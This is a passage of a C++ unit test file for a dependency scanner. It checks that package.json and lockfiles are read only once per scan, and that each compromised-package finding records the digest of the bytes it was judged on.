    check(CheckComposer(r.context(), dir));
    return true;
  });
  // The tree's root as the scan sees it: one project.
  check(r.ScanRepo(bench, false));
  for (const auto& b : bad) ADD_FAILURE() << b;
  // Without this check a wrong or empty path would pass, since no folders also means no findings.
  EXPECT_GT(folders, 0);
}

}  // namespace
}  // namespace rookhollow::scan::testing

namespace rookhollow::scan::testing {
namespace {

// A step reads its package.json and package-lock.json once, for the tree walk and the package
// rules alike (in a project, a repository and a single-file scan), and their findings carry the
// identity and digest of the bytes read.
TEST_F(RulesManifestTest, ManifestAndLockfileAreReadOnce) {
  // Manifest and lock are chosen so that both files earn a compromised_package finding: ^1.0.0 is
  // declared and the listed 1.0.1 is locked. Only files with such a finding have a digest to
  // compare below.
  const std::string manifest = R"({"dependencies": {"zq-pkg": "^1.0.0"}})";
  const std::string lock =
      R"({"lockfileVersion": 3, "packages": {"node_modules/zq-pkg": {"version": "1.0.1"}}})";
  for (const char* folder : {"proj", "repo"}) {
    Write(std::string(folder) + "/package.json", manifest);
    Write(std::string(folder) + "/package-lock.json", lock);
  }
  // Makes "repo" a Git repository while "proj" stays a plain folder, so that one ScanAll meets
  // both kinds.
  GitDir("repo");
  std::mutex mu;
  std::map<std::string, int> reads;
  // The hook captures mu and reads by reference and is called from the scan's worker threads,
  // hence the lock. It must be removed before these locals go out of scope.
  helpers::SetReadHook([&](const std::string& path) {
    std::lock_guard hold(mu);
    ++reads[path];
  });
  struct Case {
    std::string name;
    int workers;
    std::function<findings::Findings(Repo&)> scan;
    std::vector<std::string> files;
  };
  // With four workers the two folders can be scanned at the same time, which is where a second
  // read would most likely slip in. The single-file case makes a claim about package.json only and
  // leaves the count for the lockfile open.
  const std::vector<Case> cases = {
      {"project, one worker",
       1,
       [&](Repo& r) { return r.ScanAll().Findings; },
       {"proj/package.json", "proj/package-lock.json"}},
      {"project and repository, four workers",
       4,
       [&](Repo& r) { return r.ScanAll().Findings; },
       {"proj/package.json", "proj/package-lock.json", "repo/package.json",
        "repo/package-lock.json"}},
      {"single file",
       1,
       [&](Repo& r) { return r.ScanFile(P("proj/package.json")); },
       {"proj/package.json"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The counts belong to one scan, so they are reset after the previous one has returned and
    // before the next begins.
    reads.clear();
    // The root is chosen by comparing the case's name, so renaming the first case without changing
    // this line would scan both folders.
    Repo r = Make(c.name == "project, one worker" ? P("proj") : root_);
    r.Workers = c.workers;
    const findings::Findings got = c.scan(r);
    std::map<std::string, std::string> digests;
    for (const auto& f : got) {
      if (f->Category != "compromised_package") continue;
      // The finding must carry a record of the bytes it was judged on, and that record must not
      // say the file changed meanwhile.
      EXPECT_FALSE(f->Meta.Read.empty() || f->Meta.Read.Changed) << f->Path;
      digests[f->Path] = f->Meta.Read.SHA256;
    }
    for (const auto& rel : c.files) {
      // Looking up a path that was not read yields 0, so a skipped file fails here just as one
      // read twice does.
      EXPECT_EQ(reads[P(rel)], 1) << rel;
      // The expected digest is computed from the text written above; the suffix lock.json picks
      // the lock text, and other names get the manifest.
      EXPECT_EQ(digests[P(rel)], base::sha256::Hex(rel.ends_with("lock.json") ? lock : manifest))
          << rel;
    }
  }
  // Clears the hook before the map and mutex it refers to are destroyed. The loop above uses only
  // EXPECT checks for this to be reached; a fatal ASSERT there would return early and leave the
  // hook in place for later tests.
  helpers::SetReadHook({});
}

}  // namespace
}  // namespace rookhollow::scan::testing
